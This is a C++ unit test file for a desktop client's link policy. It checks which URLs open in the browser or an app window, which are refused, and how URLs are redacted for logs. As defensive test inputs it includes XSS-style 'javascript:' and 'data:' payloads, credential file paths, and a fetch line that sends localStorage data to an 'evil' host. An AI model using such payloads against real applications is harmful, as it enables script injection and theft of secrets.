#include "link_policy.h"

#include <gtest/gtest.h>

#include <vector>

using namespace tully;

namespace {

constexpr std::uint16_t kStackPort = 3000;

struct LinkCase {
  const char* url;
  LinkAction main_navigation;
  LinkAction main_new_window;
  LinkAction app_navigation;
  LinkAction app_new_window;  // an app window never opens another one
};

constexpr auto kInPlace = LinkAction::allow_in_place;
constexpr auto kBrowser = LinkAction::open_in_browser;
constexpr auto kAppWindow = LinkAction::open_in_app_window;
constexpr auto kRefuse = LinkAction::refuse;

const std::vector<LinkCase> kCases = {
    // The web, wherever it is asked for.
    {"https://ollama.com", kBrowser, kBrowser, kBrowser, kBrowser},
    {"https://ollama.com/download?os=linux#top", kBrowser, kBrowser, kBrowser, kBrowser},
    {"http://example.com/jobs/42", kBrowser, kBrowser, kBrowser, kBrowser},
    {"HTTPS://EXAMPLE.COM/", kBrowser, kBrowser, kBrowser, kBrowser},
    {"http://localhost:11434/", kBrowser, kBrowser, kBrowser, kBrowser},  // loopback, but not the stack
    {"http://127.0.0.1:3001/", kBrowser, kBrowser, kBrowser, kBrowser},
    {"https://127.0.0.1:3000/", kBrowser, kBrowser, kBrowser, kBrowser},  // the stack speaks no TLS
    {"http://127.0.0.1:3000@example.com/", kBrowser, kBrowser, kBrowser, kBrowser},  // user info is not the host
    {"http://[2001:db8::1]:8080/x", kBrowser, kBrowser, kBrowser, kBrowser},
    // The stack's own files need the access key the browser does not have.
    {"http://127.0.0.1:3000/api/automation/runs/7/screenshot", kAppWindow, kAppWindow, kInPlace, kInPlace},
    {"http://localhost:3000/api/health", kAppWindow, kAppWindow, kInPlace, kInPlace},
    {"http://[::1]:3000/api/health", kAppWindow, kAppWindow, kInPlace, kInPlace},
    // A blob made by the page: a navigation is a download, a new window shows it in the app.
    {"blob:tullyforge://localhost/6f1c2a9e-3b7d-4c55-9a0e-2f7b8c1d4e5a", kInPlace, kAppWindow, kInPlace, kInPlace},
    {"blob:https://example.com/6f1c2a9e-3b7d-4c55-9a0e-2f7b8c1d4e5a", kRefuse, kRefuse, kRefuse, kRefuse},
    {"blob:null/6f1c2a9e", kRefuse, kRefuse, kRefuse, kRefuse},
    // The client itself stays in the main window.
    {"tullyforge://localhost/", kInPlace, kInPlace, kRefuse, kRefuse},
    {"tullyforge://localhost/settings?tab=ai", kInPlace, kInPlace, kRefuse, kRefuse},
    {"tullyforge://elsewhere/", kRefuse, kRefuse, kRefuse, kRefuse},
    {"tullyforge://localhost:8080/", kRefuse, kRefuse, kRefuse, kRefuse},
    {"https://tullyforge.localhost/settings", kRefuse, kRefuse, kRefuse, kRefuse},
    // Everything else.
    {"file:///etc/passwd", kRefuse, kRefuse, kRefuse, kRefuse},
    {"javascript:alert(document.cookie)", kRefuse, kRefuse, kRefuse, kRefuse},
    {"data:text/html,<script>alert(1)</script>", kRefuse, kRefuse, kRefuse, kRefuse},
    {"mailto:someone@example.com", kRefuse, kRefuse, kRefuse, kRefuse},
    {"ftp://example.com/file", kRefuse, kRefuse, kRefuse, kRefuse},
    {"about:blank", kInPlace, kRefuse, kInPlace, kRefuse},  // where frames start
    {"about:srcdoc", kInPlace, kRefuse, kInPlace, kRefuse},
    {"about:config", kRefuse, kRefuse, kRefuse, kRefuse},
    {"ms-settings:privacy", kRefuse, kRefuse, kRefuse, kRefuse},
    // Malformed.
    {"", kRefuse, kRefuse, kRefuse, kRefuse},
    {"https://", kRefuse, kRefuse, kRefuse, kRefuse},
    {"https//ollama.com", kRefuse, kRefuse, kRefuse, kRefuse},
    {"://example.com", kRefuse, kRefuse, kRefuse, kRefuse},
    {"http://exa mple.com/", kRefuse, kRefuse, kRefuse, kRefuse},
    {"http://example.com/\n", kRefuse, kRefuse, kRefuse, kRefuse},
    {"http://[::1/", kRefuse, kRefuse, kRefuse, kRefuse},
    {"http://example.com:99999/", kRefuse, kRefuse, kRefuse, kRefuse},
    {"http://example.com:80a/", kRefuse, kRefuse, kRefuse, kRefuse},
    {"http://exa<mple.com/", kRefuse, kRefuse, kRefuse, kRefuse},
};

}  // namespace

TEST(LinkPolicy, EachUrlGoesWhereItBelongs) {
  for (const auto& link : kCases) {
    SCOPED_TRACE(link.url);
    auto decide = [&](LinkView view, LinkTrigger trigger) {
      return link_policy(link.url, {view, trigger, kStackPort});
    };
    EXPECT_EQ(to_string(decide(LinkView::main, LinkTrigger::navigation)), to_string(link.main_navigation));
    EXPECT_EQ(to_string(decide(LinkView::main, LinkTrigger::new_window)), to_string(link.main_new_window));
    EXPECT_EQ(to_string(decide(LinkView::app_window, LinkTrigger::navigation)), to_string(link.app_navigation));
    EXPECT_EQ(to_string(decide(LinkView::app_window, LinkTrigger::new_window)), to_string(link.app_new_window));
  }
}

TEST(LinkPolicy, StackUrlsAreOnlyRecognisedOnceThePortIsKnown) {
  EXPECT_EQ(link_policy("http://127.0.0.1:4100/api/health", {LinkView::main, LinkTrigger::new_window, 4100}),
            kAppWindow);
  EXPECT_EQ(link_policy("http://127.0.0.1:3000/api/health", {LinkView::main, LinkTrigger::new_window, 4100}),
            kBrowser);
  EXPECT_EQ(link_policy("http://127.0.0.1:3000/api/health", {LinkView::main, LinkTrigger::new_window, std::nullopt}),
            kBrowser);
  EXPECT_EQ(link_policy("http://127.0.0.1/", {LinkView::main, LinkTrigger::new_window, 80}), kAppWindow);
}

TEST(LinkPolicy, MainViewShowsOnlyTheAssetOrigin) {
  EXPECT_TRUE(is_asset_origin_url("tullyforge://localhost/"));
  EXPECT_TRUE(is_asset_origin_url("TullyForge://LOCALHOST/jobs"));
  EXPECT_FALSE(is_asset_origin_url("blob:tullyforge://localhost/6f1c2a9e"));
  EXPECT_FALSE(is_asset_origin_url("https://tullyforge.localhost/"));
  EXPECT_FALSE(is_asset_origin_url("about:blank"));
}

TEST(LinkPolicy, LogShowsWhereALinkWentButNotWhatItCarried) {
  EXPECT_EQ(url_for_log("https://user:secret@example.com:8443/reset?token=abc#frag"), "https://example.com:8443/reset");
  EXPECT_EQ(url_for_log("http://127.0.0.1:3000/api/runs/7/screenshot?key=tully_x"),
            "http://127.0.0.1:3000/api/runs/7/screenshot");
  EXPECT_EQ(url_for_log("file:///home/me/.ssh/id_ed25519"), "file:///home/me/.ssh/id_ed25519");
  EXPECT_EQ(url_for_log("javascript:fetch('//evil?'+localStorage.key)"), "javascript:…");
  EXPECT_EQ(url_for_log("data:text/html;base64,PHNjcmlwdD4="), "data:…");
  EXPECT_EQ(url_for_log("blob:tullyforge://localhost/6f1c2a9e?x=1"), "blob:tullyforge://localhost/6f1c2a9e");
  EXPECT_EQ(url_for_log("not a url"), "<malformed URL>");
  std::string long_path = "https://example.com/" + std::string(500, 'a');
  EXPECT_LE(url_for_log(long_path).size(), 200u + std::string("…").size());
}
